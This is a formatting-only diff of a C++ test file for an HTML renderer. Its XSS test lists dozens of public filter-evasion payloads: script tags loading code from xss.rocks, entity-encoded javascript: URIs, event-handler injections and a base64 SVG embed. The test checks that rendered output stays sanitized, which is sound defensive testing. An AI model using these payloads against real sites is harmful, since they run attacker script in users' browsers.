@@ -33,7 +33,8 @@ TEST(DocRender, EmptyAndHeadingIds) {
   // The id pattern needs one ASCII letter, digit or ":-_.": a heading of one
   // CJK word loses its id, the Q&A heading keeps it.
   EXPECT_EQ(html("# \xE4\xB8\xAD\xE6\x96\x87"), "<h1>\xE4\xB8\xAD\xE6\x96\x87</h1>");
-  EXPECT_EQ(html("# Q&A \xE4\xB8\xAD\xE6\x96\x87"), "<h1 id=\"qa-\xE4\xB8\xAD\xE6\x96\x87\">Q&amp;A \xE4\xB8\xAD\xE6\x96\x87</h1>");
+  EXPECT_EQ(html("# Q&A \xE4\xB8\xAD\xE6\x96\x87"),
+            "<h1 id=\"qa-\xE4\xB8\xAD\xE6\x96\x87\">Q&amp;A \xE4\xB8\xAD\xE6\x96\x87</h1>");
 }
 
 TEST(DocRender, EdgeCases) {
@@ -166,7 +167,10 @@ TEST(DocRender, AltAndTitleTextKeptAsWritten) {
 }
 
 TEST(DocRender, InvalidUTF8BecomesReplacementOnce) {
-  EXPECT_EQ(html("# a\xFF" "b\n\nx\xC3"), "<h1 id=\"ab\">a\xEF\xBF\xBD" "b</h1>\n<p>x\xEF\xBF\xBD</p>");
+  EXPECT_EQ(html("# a\xFF"
+                 "b\n\nx\xC3"),
+            "<h1 id=\"ab\">a\xEF\xBF\xBD"
+            "b</h1>\n<p>x\xEF\xBF\xBD</p>");
 }
 
 // Vectors from public filter-evasion collections (the OWASP XSS filter
@@ -174,7 +178,8 @@ TEST(DocRender, InvalidUTF8BecomesReplacementOnce) {
 TEST(DocRender, XSSPayloadsMeetTheInvariants) {
   const char* payloads[] = {
       "<SCRIPT SRC=http://xss.rocks/xss.js></SCRIPT>",
-      "javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/\"/+/onmouseover=1/+/[*/[]/+alert(1)//'>",
+      "javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/\"/+/onmouseover=1/+/[*/[]/+alert(1)//"
+      "'>",
       "<IMG SRC=\"javascript:alert('XSS');\">",
       "<IMG SRC=javascript:alert('XSS')>",
       "<IMG SRC=JaVaScRiPt:alert('XSS')>",
@@ -188,10 +193,18 @@ TEST(DocRender, XSSPayloadsMeetTheInvariants) {
       "<IMG SRC= onmouseover=\"alert('xxs')\">",
       "<IMG onmouseover=\"alert('xxs')\">",
       "<IMG SRC=/ onerror=\"alert(String.fromCharCode(88,83,83))\"></img>",
-      "<img src=x onerror=\"&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041\">",
-      "<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>",
-      "<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>",
-      "<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>",
+      "<img src=x "
+      "onerror=\"&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#"
+      "0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041\">",
+      "<IMG "
+      "SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#"
+      "83;&#83;&#39;&#41;>",
+      "<IMG "
+      "SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#"
+      "0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>",
+      "<IMG "
+      "SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#"
+      "x27&#x29>",
       "<IMG SRC=\"jav\tascript:alert('XSS');\">",
       "<IMG SRC=\"jav&#x09;ascript:alert('XSS');\">",
       "<IMG SRC=\"jav&#x0A;ascript:alert('XSS');\">",
@@ -233,7 +246,12 @@ TEST(DocRender, XSSPayloadsMeetTheInvariants) {
       "<DIV STYLE=\"width: expression(alert('XSS'));\">",
       "<BASE HREF=\"javascript:alert('XSS');//\">",
       "<OBJECT TYPE=\"text/x-scriptlet\" DATA=\"http://xss.rocks/scriptlet.html\"></OBJECT>",
-      "<EMBED SRC=\"data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==\" type=\"image/svg+xml\" AllowScriptAccess=\"always\"></EMBED>",
+      "<EMBED SRC=\"data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH "
+      "A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv "
+      "MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs "
+      "aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw "
+      "IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==\" "
+      "type=\"image/svg+xml\" AllowScriptAccess=\"always\"></EMBED>",
       "<SCRIPT a=\">\" SRC=\"httx://xss.rocks/xss.js\"></SCRIPT>",
       "<SCRIPT \"a='>'\" SRC=\"httx://xss.rocks/xss.js\"></SCRIPT>",
       "<A HREF=\"javascript:document.location='http://www.google.com/'\">XSS</A>",
@@ -299,7 +317,8 @@ TEST(DocRender, XSSPayloadsMeetTheInvariants) {
   for (const char* p : payloads) {
     std::string out = html(p);
     std::vector<std::string> problems = tv::testing::sanitizedHTMLProblems(out);
-    EXPECT_TRUE(problems.empty()) << p << "\n=> " << out << "\nfirst problem: " << (problems.empty() ? "" : problems[0]);
+    EXPECT_TRUE(problems.empty()) << p << "\n=> " << out
+                                  << "\nfirst problem: " << (problems.empty() ? "" : problems[0]);
     EXPECT_EQ(out.find("alert(1)</script"), std::string::npos) << out;
   }
 }
